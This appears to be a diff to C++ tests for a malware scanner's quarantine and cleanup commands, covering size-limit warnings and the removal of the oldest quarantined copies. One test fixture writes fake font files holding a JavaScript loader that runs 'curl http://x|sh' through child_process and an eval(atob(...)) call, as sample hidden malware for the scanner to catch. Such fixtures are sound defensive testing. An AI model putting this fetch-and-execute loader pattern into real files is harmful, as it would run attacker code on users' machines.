@@ -17,7 +17,9 @@
 
 #include "base/filepath.h"
 #include "base/fs.h"
+#include "base/strings.h"
 #include "base/timefmt.h"
+#include "config/config.h"
 #include "guard/guard.h"
 #include "housekeep/housekeep.h"
 #include "iocs/iocs.h"
@@ -97,6 +99,20 @@ TEST_F(CleanupCli, NothingPastALimitPrintsTheTableAndTheReassurance) {
   }
 }
 
+// A store over its size limit that the limits cannot shrink is said, never "nothing past".
+TEST_F(CleanupCli, AStoreOverItsLimitIsNeverNothingPast) {
+  Write(Join({data_.path(), "quarantine", "index.jsonl"}), 2 << 20);
+  config::Config cfg = config::Default();
+  cfg.QuarantineKeepMB = 1;
+  ASSERT_TRUE(cfg.Save(data_.path()));
+  auto r = RunCli({"cleanup"}, Opts(data_.path(), temp_.path()));
+  EXPECT_EQ(r.code, 0) << r.err;
+  EXPECT_THAT(r.out, Not(HasSubstr("Nothing is past its limit")));
+  EXPECT_THAT(r.out, HasSubstr("Nothing could be removed, yet quarantine uses 2.0 MB against its "
+                               "limit of 1.0 MB: what it holds is not removed by the limits."))
+      << r.out;
+}
+
 TEST_F(CleanupCli, DryRunMatchesARealRunOnACopy) {
   fs::TempDir data2{"cl-data2-"};
   fs::TempDir temp2{"cl-temp2-"};
@@ -129,6 +145,76 @@ TEST_F(CleanupCli, DryRunMatchesARealRunOnACopy) {
               HasSubstr(fmt::format("  {:<12} {:>10}   ", "logs", housekeep::MB(5 * log_use))));
   EXPECT_FALSE(fs::Exists(Join({data2.path(), "guard-20260100-000000000.log.gz"})));
   EXPECT_FALSE(fs::Exists(Join({temp2.path(), "rookhollow-nohooks-x1"})));
+}
+
+// One `scan --fix` that takes the quarantine over its limit warns at once; `cleanup` then removes
+// its oldest copy only, counts it as one copy, and the newer ones can still be restored.
+TEST_F(CleanupCli, AFixOverTheQuarantineLimitWarnsAndCleanupRemovesOnlyTheOldestCopy) {
+  const std::string loader =
+      "const a=require('child_process');a.exec('curl http://x|sh');"
+      "function f(){return eval(atob('aGk='))}\n";
+  const std::string repo = Join({home_.path(), "proj"});
+  ASSERT_TRUE(fs::MkdirAll(Join({repo, ".git"})));
+  ASSERT_TRUE(fs::WriteFile(Join({repo, "package.json"}), "{\"name\":\"x\"}\n"));
+  const std::vector<std::pair<std::string, std::string>> fonts = {
+      {Join({repo, "fonts", "a.woff2"}), loader + "//" + std::string(600 << 10, 'x') + "\n"},
+      {Join({repo, "fonts", "b.woff2"}), loader + "//" + std::string(600 << 10, 'y') + "\n"},
+      {Join({repo, "fonts", "c.woff2"}), loader}};
+  for (const auto& [path, text] : fonts) {
+    ASSERT_TRUE(fs::MkdirAll(base::filepath::Dir(path)));
+    ASSERT_TRUE(fs::WriteFile(path, text));
+  }
+  config::Config cfg = config::Default();
+  cfg.QuarantineKeepMB = 1;
+  cfg.AutoUpdate = false;
+  cfg.BlockC2 = false;
+  cfg.NotifyDesktop = false;
+  cfg.IOCUpdate = false;
+  cfg.Prompt = false;
+  ASSERT_TRUE(cfg.Save(data_.path()));
+
+  auto fix = RunCli({"scan", "--fix", "--no-system", "--no-report", repo},
+                    Opts(data_.path(), temp_.path()));
+  for (const auto& [path, text] : fonts) ASSERT_FALSE(fs::Exists(path)) << fix.out << fix.err;
+  EXPECT_THAT(fix.out, HasSubstr("  ! The quarantine now takes 1.2 MB, more than its limit of 1 MB "
+                                 "(quarantine_keep_mb): the next cleanup removes the oldest "
+                                 "copies until it is within the limit\n"));
+
+  // The three copies in one stamp folder, as when they are taken within one second.
+  const std::string q = Join({data_.path(), "quarantine"});
+  std::vector<std::string> stamps;
+  const auto listing = fs::ReadDir(q);
+  ASSERT_TRUE(listing);
+  for (const auto& e : *listing) {
+    if (e.kind == fs::Kind::kDirectory) stamps.push_back(e.name);
+  }
+  ASSERT_FALSE(stamps.empty());
+  std::string index = *fs::ReadFile(Join({q, "index.jsonl"}));
+  for (size_t i = 1; i < stamps.size(); ++i) {
+    const auto places = fs::ReadDir(Join({q, stamps[i]}));
+    ASSERT_TRUE(places);
+    for (const auto& e : *places) {
+      ASSERT_TRUE(fs::Rename(Join({q, stamps[i], e.name}), Join({q, stamps[0], e.name})));
+    }
+    ASSERT_EQ(::rmdir(Join({q, stamps[i]}).c_str()), 0);
+    index = base::strings::ReplaceAll(index, "/" + stamps[i] + "/", "/" + stamps[0] + "/");
+  }
+  ASSERT_TRUE(fs::WriteFile(Join({q, "index.jsonl"}), index));
+
+  auto clean = RunCli({"cleanup"}, Opts(data_.path(), temp_.path()));
+  EXPECT_EQ(clean.code, 0) << clean.err;
+  EXPECT_THAT(clean.out, HasSubstr("  i Removed 1 quarantined copies ("));
+  EXPECT_THAT(clean.out,
+              HasSubstr("): past the quarantine limit; they can no longer be restored\n"));
+
+  // The oldest copy went; the two newer ones come back.
+  auto gone = RunCli({"restore", fonts[0].first}, Opts(data_.path(), temp_.path()));
+  EXPECT_EQ(gone.code, 1);
+  for (size_t i = 1; i < fonts.size(); ++i) {
+    auto back = RunCli({"restore", fonts[i].first}, Opts(data_.path(), temp_.path()));
+    EXPECT_EQ(back.code, 0) << back.out << back.err;
+    EXPECT_EQ(fs::ReadFile(fonts[i].first).value_or(""), fonts[i].second);
+  }
 }
 
 TEST_F(CleanupCli, OptionErrorsExitTwo) {
